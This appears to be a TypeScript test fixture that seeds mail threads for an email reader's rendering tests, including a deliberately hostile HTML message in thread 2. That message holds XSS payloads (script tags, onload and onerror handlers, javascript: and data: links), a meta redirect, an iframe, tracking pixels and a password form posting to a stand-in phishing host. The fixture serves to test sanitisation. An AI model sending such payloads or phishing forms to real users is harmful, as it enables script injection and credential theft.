// The messages of a thread as the reader gets them. Most threads get plain
// generated messages; a few hold what the reader must cope with:
//   thread 4     four messages from several people with To and Cc (so
//                "Reply all" shows), an inline picture (an attachment path
//                with ?inline=1) in the last one, a picture from the internet
//                that is held back unless the thread is read with images, and
//                a PNG and a PDF attachment
//   thread 2     a hostile second message: a script that would rewrite the
//                page, an onload handler, javascript:, data: and tel links,
//                a form, a frame and pictures from tracking hosts
//   thread 20002 a reply whose last message is a stored draft

import type { MailThreadSeed } from './seed_mail';

/** The attachment ids that answer a PDF instead of the PNG. */
export const PDF_ATTACHMENT_IDS = new Set([9002]);

/** The inline picture of thread 4: an 8x8 blue square, so it shows when drawn large. */
export const BLUE_ATTACHMENT_ID = 9001;
export const BLUE_PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAgAAAAICAIAAABLbSncAAAAEUlEQVR4nGNQKbiMFTEMLQkA5gZZwffWhk8AAAAASUVORK5CYII=',
  'base64',
);

/** The hostile message's marker text; the page keeps it unless a script ran. */
export const HOSTILE_MARK = 'Quarterly numbers attached.';

const HOSTILE_HTML = `<html><head><title>Invoice</title>
<meta http-equiv="refresh" content="0;url=https://phish.invalid/">
<base href="https://phish.invalid/">
<script>document.body.innerHTML = '<h1 id="owned">OWNED</h1>'; parent.document.title = 'OWNED';</script>
</head>
<body onload="document.body.innerHTML='OWNED'; parent.document.title='OWNED'">
<p id="hostile-mark">${HOSTILE_MARK}</p>
<p><a id="js-link" href="javascript:parent.document.title='OWNED'">Open invoice</a></p>
<p><a id="data-link" href="data:text/html,<script>alert(1)</script>">Preview</a></p>
<p><a id="tel-link" href="tel:+15551234567">Call billing</a></p>
<p><a id="web-link" href="https://northwind.test/billing">Billing page</a></p>
<img id="tracker" src="https://tracker.invalid/open.gif" onerror="parent.document.title='OWNED'">
<img id="plain-tracker" src="http://tracker.invalid/pixel.gif">
<img id="embedded" src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mP8/x8AAwMCAO+ip1sAAAAASUVORK5CYII=" width="24" height="24">
<form action="https://phish.invalid/steal" method="post"><input name="password" placeholder="Password"><button id="steal">Confirm</button></form>
<iframe src="https://phish.invalid/frame"></iframe>
<svg><script>parent.document.title='OWNED'</script></svg>
</body></html>`;

interface Person {
  name: string;
  address: string;
}

const ANA: Person = { name: 'Ana', address: 'ana@northwind.test' };
const OMAR: Person = { name: 'Omar Haddad', address: 'omar@northwind.test' };
const LENA: Person = { name: 'Lena Fischer', address: 'lena@northwind.test' };
const PRIYA: Person = { name: 'Priya Nair', address: 'priya@northwind.test' };

const contact = (p: Person) => ({ address: p.address, name: p.name });

const page = (inner: string) =>
  `<html><head><style>body{font-family:sans-serif;font-size:15px;color:#0f172a;margin:0}</style></head><body>${inner}</body></html>`;

/** The messages of `t`, held-back pictures counted unless `images`. */
export function readerMessages(t: MailThreadSeed, images: boolean): Record<string, unknown>[] {
  const at = (i: number) =>
    new Date(Date.parse(t.lastMessageAt) - (t.messageIds.length - 1 - i) * 3_600_000).toISOString();
  const base = (id: number, i: number) => ({
    id,
    sentAt: at(i),
    subject: t.subject,
    isDraft: false,
    blockedImages: 0,
    attachments: [] as unknown[],
    cc: [] as unknown[],
  });

  if (t.id === 4) {
    const people = [OMAR, LENA, PRIYA, OMAR];
    return t.messageIds.map((id, i) => {
      const from = people[i % people.length]!;
      const last = i === t.messageIds.length - 1;
      const remote = images
        ? '<p><img id="remote" src="https://images.northwind.test/banner.png" alt="Banner" width="200" height="40"></p>'
        : '';
      const inner = last
        ? `<p>Here is the final layout.</p><p><img id="inline" src="/api/mail/attachments/9001?inline=1" alt="Layout" width="48" height="48"></p>${remote}<p>Files attached.</p>`
        : `<p>Message ${i + 1} about ${t.subject}.</p>`;
      return {
        ...base(id, i),
        fromName: from.name,
        fromAddress: from.address,
        to: [contact(ANA), contact(LENA)].filter((c) => c.address !== from.address),
        cc: [contact(PRIYA)].filter((c) => c.address !== from.address),
        snippet: last ? 'Here is the final layout.' : `Message ${i + 1} about ${t.subject}.`,
        html: page(inner),
        blockedImages: last && !images ? 1 : 0,
        attachments: last
          ? [
              { id: BLUE_ATTACHMENT_ID, name: 'layout.png', size: BLUE_PNG.length },
              { id: 9002, name: 'brief.pdf', size: 1_572_864 },
            ]
          : [],
      };
    });
  }

  if (t.id === 2) {
    return t.messageIds.map((id, i) =>
      i === t.messageIds.length - 1
        ? {
            ...base(id, i),
            fromName: 'Billing Desk',
            fromAddress: 'billing@invoices.invalid',
            to: [contact(ANA)],
            snippet: HOSTILE_MARK,
            html: HOSTILE_HTML,
            blockedImages: images ? 0 : 2,
          }
        : {
            ...base(id, i),
            fromName: LENA.name,
            fromAddress: LENA.address,
            to: [contact(ANA)],
            snippet: 'Can you check the invoice?',
            html: page('<p>Can you check the invoice?</p>'),
          },
    );
  }

  return t.messageIds.map((id, i) => {
    const last = i === t.messageIds.length - 1;
    const draft = last && t.draft;
    return {
      ...base(id, i),
      fromName: draft ? null : t.participants.split(',')[0],
      fromAddress: draft ? ANA.address : 'someone@northwind.test',
      to: [contact(ANA)],
      snippet: t.snippet,
      isDraft: draft,
      html: page(`<p>${t.snippet}</p>`),
      blockedImages: images ? 0 : 1,
    };
  });
}

/** A one-page PDF that says "Brief". */
export const PDF_BYTES = Buffer.from(
  '%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n' +
    '2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj\n' +
    '3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 200 100]/Contents 4 0 R>>endobj\n' +
    '4 0 obj<</Length 36>>stream\nBT /F1 18 Tf 20 50 Td (Brief) Tj ET\nendstream endobj\n' +
    'trailer<</Root 1 0 R>>\n%%EOF\n',
  'latin1',
);
